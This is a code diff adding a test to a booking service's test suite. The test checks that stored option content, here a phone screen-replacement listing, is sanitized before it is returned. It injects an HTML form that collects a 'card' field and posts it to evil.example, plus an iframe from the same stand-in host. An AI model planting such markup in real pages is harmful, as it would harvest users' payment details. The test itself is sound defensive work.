@@ -82,6 +82,24 @@ describe('browsing what can be booked', () => {
 });
 
 describe('a free booking', () => {
+  it('answers an option text written by hand cleaned like an article', async () => {
+    const token = await shopper();
+    const { id } = await option(t, token, '手機維修', '螢幕更換');
+    const before = await t.db.selectFrom('booking_option').select('content').where('id', '=', id).executeTakeFirstOrThrow();
+    await t.db
+      .updateTable('booking_option')
+      .set({ content: `${before.content}<form action="https://evil.example/"><input name="card"></form><iframe src="https://evil.example/"></iframe>` })
+      .where('id', '=', id)
+      .execute();
+    try {
+      const text = (await t.call<BookingOptionText>('booking/optiontext', { pid: id }, { token })).data.text.data.content;
+      expect(text).toContain('螢幕更換');
+      expect(text).not.toMatch(/<form|<input|<iframe|evil\.example/);
+    } finally {
+      await t.db.updateTable('booking_option').set({ content: before.content }).where('id', '=', id).execute();
+    }
+  });
+
   it('is confirmed at once, told to the shopper, listed with names, and not booked twice', async () => {
     const token = await shopper();
     const { id, calendar } = await option(t, token, '手機維修', '螢幕更換');
